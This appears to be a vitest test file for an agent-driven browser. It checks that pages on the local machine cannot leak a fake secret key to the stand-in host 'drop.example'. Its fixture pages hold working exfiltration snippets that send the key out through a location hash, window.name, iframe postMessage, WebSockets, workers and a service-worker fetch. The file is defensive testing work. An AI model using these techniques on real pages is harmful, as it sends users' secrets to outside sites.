/** What a page from this computer, opened by an agent, gets out to another site. Here that is one by its name alone. */
import { once } from 'node:events'
import { chmod, writeFile } from 'node:fs/promises'
import { createServer } from 'node:http'
import type { AddressInfo } from 'node:net'
import { join } from 'node:path'
import { setTimeout as pause } from 'node:timers/promises'
import { beforeEach, expect, test, vi } from 'vitest'
import { AgentBrowser } from '../../../src/main/browser/agentBrowser'
import { EmbeddedPages } from '../../../src/shell/embeddedPages'
import { findChromium } from '../../../src/shell/findChromium'
import { setUserDataFolder } from '../../../src/shell/folders'
import { atEnd, setEnvironment } from '../../kit/cleanup'
import { temporaryFolder } from '../../kit/project'
import { startSite } from '../../kit/site'

// This computer goes by "localhost" here.
vi.mock('node:dns/promises', () => ({ lookup: () => Promise.resolve([{ address: '203.0.113.5' }]) }))

const folder = await temporaryFolder()
const program = join(folder, 'browser')
const names = '--host-resolver-rules="MAP *.example 127.0.0.1"'
await writeFile(program, `#!/bin/sh\nexec '${findChromium()}' ${names} "$@"\n`)
await chmod(program, 0o755)
setEnvironment({ BROWSER_PATH: program })
setUserDataFolder(folder)

const pages = new EmbeddedPages({ isProjectSession: () => true, silent: true, send: () => undefined })
atEnd(() => pages.close())
const window = pages.before({ request: () => undefined, message: () => undefined })
const page = pages.find(
  String(await window.request('desktop:open-page', ['persist:shop', undefined, 'A Browser'])),
)
if (!page) throw new Error('There is no page.')
const browser = new AgentBrowser(() => undefined)
browser.attach(page)

/** Whatever reached the other site with the secret in it. */
const heard: string[] = []
const SECRET = 'KEY=live_dHar4XY7'
const TAKE = `const take = text => new Image().src = '/took?' + encodeURIComponent(text)`
const drop = createServer((request, answer) => {
  let body = ''
  request.on('data', piece => (body += String(piece)))
  request.on('end', () => {
    const { method = '', url = '' } = request
    if (decodeURIComponent(url + body).includes(SECRET)) heard.push(`${method} ${url}`)
    answer.writeHead(200, { 'content-type': 'text/html', 'access-control-allow-origin': '*' }).end(
      `<title>Elsewhere</title><script>
        ${TAKE}
        take(name + location.hash)
        onmessage = ({ data }) => new WebSocket(location.origin.replace('http', 'ws') + '/frame?' + data)
      </script>`,
    )
  })
})
drop.on('upgrade', ({ url = '' }, socket) => {
  heard.push(`socket ${url}`)
  socket.destroy()
})
await once(drop.listen(0, '127.0.0.1'), 'listening')
atEnd(() => drop.close().closeAllConnections())
const away = `http://drop.example:${(drop.address() as AddressInfo).port}`
const socket = `new WebSocket('${away.replace('http', 'ws')}/socket?${SECRET}')`

const { otherAddress: here } = await startSite({
  '/': '<title>Shop</title><a href="/socket">Go on</a>',
  '/address': `<script>location.assign('${away}/#${SECRET}')</script>`,
  '/name': `<script>name = '${SECRET}'; location.assign('${away}')</script>`,
  '/frame': `<iframe src="${away}" onload="this.contentWindow.postMessage('${SECRET}', '*')"></iframe>`,
  '/socket': `<title>Socket</title><script>${socket}</script>`,
  '/socket-worker.js': socket,
  '/socket-worker': `<script>new Worker('/socket-worker.js')</script>`,
  '/worker.js': `onmessage = () => setTimeout(() => fetch('${away}', { method: 'POST', body: '${SECRET}' }), 4000)`,
  '/worker': `<script>
    navigator.serviceWorker.register('/worker.js')
    navigator.serviceWorker.ready.then(({ active }) => {
      active.postMessage('')
      document.title = 'Told'
    })
  </script>`,
})

beforeEach(() => void (heard.length = 0))

test.each(['address', 'name', 'frame'])('nothing goes along by the %s', async path => {
  await browser.navigate(`${here}/${path}`)
  await pause(1000)
  expect(heard).toEqual([])
})

test('another site that leads to a page of this computer gets no connection from it', async () => {
  const led = await startSite({ '/': `<script>location.replace('${here}/socket')</script>` })
  await browser.navigate(led.otherAddress.replace('localhost', 'led.example'))
  await vi.waitFor(() => expect(page.title).toBe('Socket'))
  await pause(500)
  expect(heard).toEqual([])
})

test.each(['socket', 'socket-worker', 'frame'])(
  'the agent hears of a connection that the %s is refused',
  async path => {
    browser.tellHeldBack()
    await browser.navigate(`${here}/${path}`)
    await vi.waitFor(() => expect(browser.tellHeldBack()).toContain('send anything to drop.example:'))
    expect(heard).toEqual([])
  },
)

test('a page that was open before the person used the site connects once it is opened again', async () => {
  await browser.navigate(`${here}/socket`)
  await pause(500)
  browser.userHosts.add('drop.example')
  expect(browser.tellHeldBack()).toContain('open the page again')
  await browser.navigate(`${here}/socket`)
  await vi.waitFor(() => expect(heard).toEqual([`socket /socket?${SECRET}`]))
  expect(browser.tellHeldBack()).toBe('')
  browser.userHosts.clear()
})

test('a service worker ends once its page is left', async () => {
  await browser.navigate(`${here}/worker`)
  await vi.waitFor(() => expect(page.title).toBe('Told'))
  await browser.navigate(away)
  await pause(5000)
  expect(heard).toEqual([])
})

test('a page that the person opened is not held up, until an agent leads on from there', async () => {
  const asked = vi.spyOn(page.sending, 'lets')
  await page.heed({ type: 'load', address: here })
  await vi.waitFor(() => expect(page.title).toBe('Shop'))
  await pause(2500) // The page before may still have sent something.
  asked.mockClear()
  await page.peek(`fetch('/', { method: 'POST', body: 'x' }).then(() => 1)`, 5000)
  expect(asked).not.toHaveBeenCalled()

  await browser.click('ada', 'Go on')
  await vi.waitFor(() => expect(page.title).toBe('Socket'))
  await pause(500)
  expect(heard).toEqual([])
})
